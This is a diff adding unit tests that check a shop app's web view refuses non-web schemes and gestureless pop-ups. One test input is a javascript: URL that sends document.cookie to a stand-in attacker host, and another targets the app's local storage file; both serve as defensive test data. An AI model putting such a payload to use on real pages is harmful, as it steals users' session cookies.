@@ -288,6 +288,44 @@ describe('the shop screen over the real web view library', () => {
     expect(nativeView()).toBe(view);
   });
 
+  const openWindow = (fields: { targetUrl: string; isUserGesture?: boolean }) =>
+    act(async () => (nativeView().props.onOpenWindow as (e: unknown) => void)({ nativeEvent: fields }));
+
+  it.each([
+    // A page of the shop's host on another scheme loads nothing: a javascript: one would run in the page shown.
+    [`javascript://${shopHost}/%0Afetch('//evil.example.org/?'+document.cookie)`, []],
+    [`file://${shopHost}/data/data/app/databases/RKStorage`, []],
+    [`content://${shopHost}/downloads/1`, []],
+    [`ftp://${shopHost}/file`, []],
+    [`http://${shopHost}/sale`, [['loadUrl', `${shop}/sale`]]],
+    [`HTTPS://${shopHost.toUpperCase()}/Sale`, [['loadUrl', `${shop}/Sale`]]],
+  ])('loads a new window to %s only as the app loads a page itself: %j', async (targetUrl, loaded) => {
+    render(<VelmoraApp />, withNativeInstances);
+    await started();
+    await openWindow({ targetUrl, isUserGesture: true });
+    expect(commands()).toEqual(loaded);
+    expect(openURL).not.toHaveBeenCalled();
+  });
+
+  it('hands nothing out from a window opened without a gesture, with one line each, but loads a shop page', async () => {
+    render(<VelmoraApp />, withNativeInstances);
+    await started();
+    for (const targetUrl of ['tel:+15550100200', 'https://other.example/win', 'https://wa.me/15550100200']) await openWindow({ targetUrl, isUserGesture: false });
+    // The library as published says nothing of a gesture: no hand-off either.
+    await openWindow({ targetUrl: 'mailto:a@b.example' });
+    await openWindow({ targetUrl: `${shop}/sale`, isUserGesture: false });
+    expect(openURL).not.toHaveBeenCalled();
+    expect(commands()).toEqual([['loadUrl', `${shop}/sale`]]);
+    expect(lines()).toEqual(
+      ['tel:+15550100200', 'https://other.example/win', 'https://wa.me/15550100200', 'mailto:a@b.example'].map(
+        (url) => `New window without a user gesture not handed out: ${url}`,
+      ),
+    );
+    // The same links from a tap go out.
+    await openWindow({ targetUrl: 'tel:+15550100200', isUserGesture: true });
+    expect(openURL.mock.calls).toEqual([['tel:+15550100200']]);
+  });
+
   it.each([
     ['a product page loads the remembered list', `${shop}/products/42`, true, [['loadUrl', `${shop}/products?page=2`]]],
     ['a page with history goes back', `${shop}/about`, true, [['goBack']]],
